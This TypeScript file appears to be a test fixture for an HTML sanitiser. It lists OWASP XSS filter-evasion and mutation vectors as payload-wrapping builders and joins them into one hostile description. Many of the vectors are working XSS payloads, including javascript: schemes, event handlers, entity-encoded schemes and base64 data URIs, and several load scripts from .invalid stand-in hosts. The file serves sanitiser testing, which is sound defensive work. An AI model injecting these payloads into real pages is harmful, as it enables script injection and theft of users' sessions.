// The filter-evasion vectors of the OWASP XSS cheat sheet (and a few mutation vectors), each
// written around a payload, so that a unit test can look for `alert` and a browser test can use
// a payload that reports back to the page when it runs. Remote addresses point at `.invalid`
// hosts, which never resolve.

/** A vector: its name and its HTML around the payload script. */
export type XssVector = readonly [name: string, html: (payload: string) => string];

/**
 * Spreading the text walks it by code point, so a character outside the basic plane stays one
 * entity instead of splitting into two surrogates. The form callback picks the notation: for "al"
 * the decimal form gives &#97;&#108; and the padded one gives &#0000097&#0000108. The padded and
 * hex forms leave out the semicolon on purpose, since a browser still ends the reference at the
 * first character that is not a digit, here the next ampersand or the closing quote or bracket.
 * Empty text gives an empty string, and the fallback to 0 only satisfies the type checker, as a
 * spread character is never empty.
 */
const entities = (text: string, form: (code: number) => string): string =>
  [...text].map((c) => form(c.codePointAt(0) ?? 0)).join('');

/**
 * Payloads go in raw, inside double quotes, single quotes, no quotes or a script body. One with a
 * double quote, a space or a closing angle bracket therefore ends some attributes early and
 * changes what those vectors test; a short call such as alert(1) fits everywhere. The entity
 * vector rewrites single quotes, so alert('x') becomes alert(&quot;x&quot;). Builders that take no
 * argument carry fixed content, so a payload that reports back never appears in them. The \t and
 * \0 escapes put a real tab and a real NUL in the HTML, while &#x09; stays as text for the HTML
 * parser to decode. Unclosed tags and quotes are part of the vectors.
 */
export const XSS_VECTORS: readonly XssVector[] = [
  ['script element', (p) => `<SCRIPT>${p}</SCRIPT>`],
  ['remote script', () => `<SCRIPT SRC=https://xss.invalid/xss.js></SCRIPT>`],
  [
    'polyglot',
    (p) =>
      `javascript:/*--></title></style></textarea></script></xmp><svg/onload='+/"/+/onmouseover=1/+/[*/[]/+${p}//'>`,
  ],
  ['img javascript: src', (p) => `<IMG SRC="javascript:${p};">`],
  ['img src without quotes', (p) => `<IMG SRC=javascript:${p}>`],
  ['case-mixed scheme', (p) => `<IMG SRC=JaVaScRiPt:${p}>`],
  ['html entities in the src', (p) => `<IMG SRC=javascript:${p.replace(/'/g, '&quot;')}>`],
  ['grave accents', (p) => `<IMG SRC=\`javascript:${p}\`>`],
  ['malformed a with onmouseover', (p) => `<a onmouseover="${p}">xxs link</a>`],
  ['malformed img with a script after it', (p) => `<IMG """><SCRIPT>${p}</SCRIPT>"\\>`],
  ['fromCharCode', () => `<IMG SRC=javascript:alert(String.fromCharCode(88,83,83))>`],
  ['default src with onmouseover', (p) => `<IMG SRC=# onmouseover="${p}">`],
  ['empty src with onmouseover', (p) => `<IMG SRC= onmouseover="${p}">`],
  ['img without src', (p) => `<IMG onmouseover="${p}">`],
  ['onerror', (p) => `<IMG SRC=/ onerror="${p}"></img>`],
  [
    'onerror encoded',
    (p) => `<img src=x onerror="${entities(p, (c) => `&#${String(c).padStart(7, '0')}`)}">`,
  ],
  ['decimal entities', (p) => `<IMG SRC=${entities(`javascript:${p}`, (c) => `&#${c};`)}>`],
  [
    'long decimal entities',
    (p) => `<IMG SRC=${entities(`javascript:${p}`, (c) => `&#${String(c).padStart(7, '0')}`)}>`,
  ],
  ['hex entities', (p) => `<IMG SRC=${entities(`javascript:${p}`, (c) => `&#x${c.toString(16)}`)}>`],
  ['embedded tab', (p) => `<IMG SRC="jav\tascript:${p};">`],
  ['embedded encoded tab', (p) => `<IMG SRC="jav&#x09;ascript:${p};">`],
  ['embedded newline', (p) => `<IMG SRC="jav&#x0A;ascript:${p};">`],
  ['embedded carriage return', (p) => `<IMG SRC="jav&#x0D;ascript:${p};">`],
  ['null breaks up the scheme', (p) => `<IMG SRC=java\0script:${p}>`],
  ['spaces and meta characters before the scheme', (p) => `<IMG SRC=" &#14;  javascript:${p};">`],
  ['non-alpha-non-digit after the tag name', () => `<SCRIPT/XSS SRC="https://xss.invalid/xss.js"></SCRIPT>`],
  ['non-alpha-non-digit event name', (p) => `<BODY onload!#$%&()*~+-_.,:;?@[/|\\]^\`=${p}>`],
  ['extraneous open brackets', (p) => `<<SCRIPT>${p};//\\<</SCRIPT>`],
  ['no closing script tag', () => `<SCRIPT SRC=https://xss.invalid/xss.js?< B >`],
  ['protocol-relative script', () => `<SCRIPT SRC=//xss.invalid/.j>`],
  ['half-open img', (p) => `<IMG SRC="\`<javascript:${p}>\`"`],
  ['iframe with a missing bracket', () => `<iframe src=https://xss.invalid/scriptlet.html <`],
  ['end title tag', (p) => `</TITLE><SCRIPT>${p};</SCRIPT>`],
  ['input image', (p) => `<INPUT TYPE="IMAGE" SRC="javascript:${p};">`],
  ['body background', (p) => `<BODY BACKGROUND="javascript:${p}">`],
  ['img dynsrc', (p) => `<IMG DYNSRC="javascript:${p}">`],
  ['img lowsrc', (p) => `<IMG LOWSRC="javascript:${p}">`],
  [
    'list-style-image',
    (p) => `<STYLE>li {list-style-image: url("javascript:${p}");}</STYLE><UL><LI>XSS</br>`,
  ],
  ['svg onload', (p) => `<svg/onload=${p}>`],
  ['body onload', (p) => `<BODY ONLOAD=${p}>`],
  ['bgsound', (p) => `<BGSOUND SRC="javascript:${p};">`],
  ['stylesheet link', (p) => `<LINK REL="stylesheet" HREF="javascript:${p};">`],
  ['remote style sheet', () => `<STYLE>@import'https://xss.invalid/xss.css';</STYLE>`],
  [
    'link header meta',
    () => `<META HTTP-EQUIV="Link" Content="<https://xss.invalid/xss.css>; REL=stylesheet">`,
  ],
  ['style expression split by a comment', (p) => `<IMG STYLE="xss:expr/*XSS*/ession(${p})">`],
  ['style with a script type', (p) => `<STYLE TYPE="text/javascript">${p};</STYLE>`],
  ['background-image url', (p) => `<DIV STYLE="background-image: url(javascript:${p})">`],
  ['div expression', (p) => `<DIV STYLE="width: expression(${p});">`],
  ['meta refresh', (p) => `<META HTTP-EQUIV="refresh" CONTENT="0;url=javascript:${p};">`],
  [
    'meta refresh to data:',
    () =>
      `<META HTTP-EQUIV="refresh" CONTENT="0;url=data:text/html base64,PHNjcmlwdD5hbGVydCgnWFNTJyk8L3NjcmlwdD4K">`,
  ],
  ['iframe javascript:', (p) => `<IFRAME SRC="javascript:${p};"></IFRAME>`],
  ['iframe onmouseover', (p) => `<IFRAME SRC=# onmouseover="${p}"></IFRAME>`],
  ['frameset', (p) => `<FRAMESET><FRAME SRC="javascript:${p};"></FRAMESET>`],
  ['table background', (p) => `<TABLE BACKGROUND="javascript:${p}">`],
  ['td background', (p) => `<TABLE><TD BACKGROUND="javascript:${p}">`],
  ['object', () => `<OBJECT TYPE="text/x-scriptlet" DATA="https://xss.invalid/scriptlet.html"></OBJECT>`],
  [
    'embedded svg',
    () =>
      `<EMBED SRC="data:image/svg+xml;base64,PHN2ZyB4bWxuczpzdmc9Imh0dHA6Ly93d3cudzMub3JnLzIwMDAvc3ZnIj48c2NyaXB0PmFsZXJ0KDEpPC9zY3JpcHQ+PC9zdmc+" type="image/svg+xml" AllowScriptAccess="always"></EMBED>`,
  ],
  ['base href', (p) => `<BASE HREF="javascript:${p};//">`],
  ['conditional comment', (p) => `<!--[if gte IE 4]><SCRIPT>${p};</SCRIPT><![endif]-->`],
  ['behavior', () => `<XSS STYLE="behavior: url(xss.htc);">`],
  ['link javascript:', (p) => `<a href="javascript:${p}">tap</a>`],
  ['link javascript&colon;', (p) => `<a href="javascript&colon;${p}">tap</a>`],
  ['link with an entity in the scheme', (p) => `<a href="&#106;avascript:${p}">tap</a>`],
  ['link to data:', () => `<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">tap</a>`],
  ['link to vbscript:', () => `<a href="vbscript:msgbox(1)">tap</a>`],
  ['link target', (p) => `<a href="https://xss.invalid/" target="_top" onclick="${p}">tap</a>`],
  ['form action', (p) => `<form action="javascript:${p}"><button>go</button></form>`],
  ['button formaction', (p) => `<button formaction="javascript:${p}">go</button>`],
  ['svg xlink', (p) => `<svg><a xlink:href="javascript:${p}"><text x="20" y="20">XSS</text></a></svg>`],
  ['math mutation', (p) => `<math><mtext><table><mglyph><style><img src=x onerror=${p}>`],
  ['noscript mutation', (p) => `<noscript><p title="</noscript><img src=x onerror=${p}>">`],
  ['details ontoggle', (p) => `<details open ontoggle=${p}>`],
  ['video source onerror', (p) => `<video><source onerror="${p}"></video>`],
  ['img eval of src', () => `<img src="x:alert(1)" onerror="eval(src)">`],
  ['template', (p) => `<template><img src=x onerror=${p}></template>`],
  ['srcdoc frame', (p) => `<iframe srcdoc="<script>${p}</script>"></iframe>`],
  ['img from another host', () => `<img src="https://xss.invalid/tracker.png">`],
  ['img from data:', () => `<img src="data:image/svg+xml,<svg onload=alert(1)>">`],
];

/** Every vector one after another, as one hostile description. */
export function hostileDescription(payload: string): string {
  // Builds each vector with the same payload and drops the names, keeping the array's order. The
  // order matters once the result is parsed as one document, because unclosed markup reaches into
  // what follows: with alert(1), the script tag left open by "no closing script tag" takes the
  // next few vectors as its text, up to the closing tag in "end title tag". The joined string thus
  // tests how the vectors act together, while a check on a single vector needs its own entry from
  // the array. Vectors without a payload are included too, so their fixed alert text and remote
  // addresses appear whatever is passed in.
  return XSS_VECTORS.map(([, html]) => html(payload)).join('\n');
}
